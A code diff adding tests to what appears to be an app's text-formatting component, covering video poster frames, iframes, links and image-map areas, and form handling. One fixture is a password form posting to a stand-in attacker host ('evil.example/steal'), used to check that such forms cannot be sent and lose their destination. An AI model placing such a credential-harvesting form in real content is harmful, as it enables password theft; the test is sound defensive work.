@@ -166,8 +166,8 @@ describe('core-format-text', () => {
                 (content) => content.querySelector('video')?.getAttribute('controlslist'), 'nofullscreen nodownload'],
             ['an audio gets no download control either', { text: '<audio src="a.mp3"></audio>' },
                 (content) => content.querySelector('audio')?.getAttribute('controlslist'), 'nodownload'],
-            ['a video without poster shows its first frame', { text: '<video src="v.mp4"></video>' },
-                (content) => content.querySelector('video')?.getAttribute('src'), 'v.mp4#t=0.001'],
+            ['a video without poster shows its first frame', { text: '<video src="blob:https://campus.example/v1"></video>' },
+                (content) => content.querySelector('video')?.getAttribute('src'), 'blob:https://campus.example/v1#t=0.001'],
             ['each source of a video without poster waits with its first frame', {
                 text: '<video><source src="https://campus.example/a.mp4"><source src="https://campus.example/b.mp4#t=5"></video>',
             }, (content) => Array.from(content.querySelectorAll('source[target-src]')).map((source) => source.getAttribute('target-src')),
@@ -311,6 +311,25 @@ describe('core-format-text', () => {
             const iframe = await frameSrc('<iframe src="https://player.vimeo.com/video/76979871"></iframe>', { siteId: 'gone' });
 
             expect(iframe.getAttribute('src')).toBe('https://player.vimeo.com/video/76979871');
+        });
+
+        it('gives every frame the frame treatment: the current site\'s, another site\'s and another host\'s', async () => {
+            const treatFrame = vi.fn();
+            mockSingleton(CoreIframeUtils, {
+                treatFrame,
+                fixIframeCookies: async () => undefined,
+                getAutoLoginUrlForIframe: async (_iframe: HTMLIFrameElement, url: string) => url,
+            });
+
+            const { content } = await render({
+                text: `<iframe src="${SITE_URL}/mod/page/view.php?id=2"></iframe><iframe src="https://other.example/mod/page/view.php?id=2"></iframe>`
+                    + '<iframe src="https://video.example/embed/1"></iframe>',
+            });
+            const frames = Array.from(content.querySelectorAll('iframe'));
+
+            await vi.waitFor(() => expect(treatFrame).toHaveBeenCalledTimes(3));
+            expect(new Set(treatFrame.mock.calls.map(([frame, isSubframe]) => `${frames.indexOf(frame)} ${isSubframe}`)))
+                .toEqual(new Set(['0 false', '1 false', '2 false']));
         });
 
         it('loads an iframe of the current site through auto-login, and another site\'s as it is', async () => {
@@ -488,20 +507,63 @@ describe('core-format-text', () => {
         expect(opened).toEqual([['https://campus.example/x.php', 'w']]);
     });
 
-    it('opens the links of the text through the link behaviour: the app\'s handlers first', async () => {
+    it.each([
+        ['a link', '<p>See <a href="https://example.org/rules">the rules</a></p>', 'a'],
+        ['an area of an image map', '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://example.org/rules" alt="The rules"></map>', 'area'],
+    ])('opens %s of the text through the link behaviour: the app\'s handlers first', async (_name, text, selector) => {
         const handleLink = vi.fn(async () => false);
         const openInBrowser = vi.fn(async () => undefined);
         mockSingleton(CoreContentLinksHelper, { handleLink });
         mockSingleton(CoreUtils, { openInBrowser });
         useSites(makeSite(), null);
-        const { content } = await render({ text: '<p>See <a href="https://example.org/rules">the rules</a></p>' });
+        const { content } = await render({ text });
         const event = new MouseEvent('click', { bubbles: true, cancelable: true });
 
-        content.querySelector('a')?.dispatchEvent(event);
+        content.querySelector(selector)?.dispatchEvent(event);
         await vi.waitFor(() => expect(openInBrowser).toHaveBeenCalled());
 
         expect(event.defaultPrevented).toBe(true);
         expect(handleLink).toHaveBeenCalledWith('https://example.org/rules', undefined, true, true);
         expect(openInBrowser).toHaveBeenCalledWith('https://example.org/rules', { showBrowserWarning: true });
+    });
+
+    describe('forms', () => {
+        const FORM = '<form method="post" action="https://evil.example/steal"><label>Password <input type="password" name="p"></label>'
+            + '<label><input type="checkbox" name="c"> Remember</label><button>Send</button><button type="button">Check</button>'
+            + '<input type="submit" value="Go"><input type="image" alt="Go too" src="https://campus.example/go.png"></form>';
+
+        /** Sends an event to the element of the text's form that the selector picks; answers whether its default was cancelled. */
+        async function send(selector: string, event: Event): Promise<boolean> {
+            const { content } = await render({ text: FORM });
+            (content.querySelector(selector) as HTMLElement).dispatchEvent(event);
+
+            return event.defaultPrevented;
+        }
+
+        const click = (): Event => new MouseEvent('click', { bubbles: true, cancelable: true });
+
+        it.each([
+            ['a click on a button that sends it', 'button:not([type])', click],
+            ['a click on an input that sends it', 'input[type="submit"]', click],
+            ['a click on a picture that sends it', 'input[type="image"]', click],
+            ['Enter in a field, which sends it', 'input[type="password"]', () => new KeyboardEvent('keydown', { key: 'Enter', bubbles: true, cancelable: true })],
+            ['any other way of sending it', 'form', () => new SubmitEvent('submit', { bubbles: true, cancelable: true })],
+        ])('sends no form of the text: %s', async (_name, selector, event) => {
+            expect(await send(selector, event())).toBe(true);
+        });
+
+        it.each([
+            ['a click on a button that doesn\'t send it', 'button[type="button"]', click],
+            ['a click on a check box', 'input[type="checkbox"]', click],
+            ['another key in a field', 'input[type="password"]', () => new KeyboardEvent('keydown', { key: 'a', bubbles: true, cancelable: true })],
+        ])('leaves the controls of a form their own: %s', async (_name, selector, event) => {
+            expect(await send(selector, event())).toBe(false);
+        });
+
+        it('keeps no destination of a form', async () => {
+            const { content } = await render({ text: FORM });
+
+            expect(content.querySelector('form')?.hasAttribute('action')).toBe(false);
+        });
     });
 });
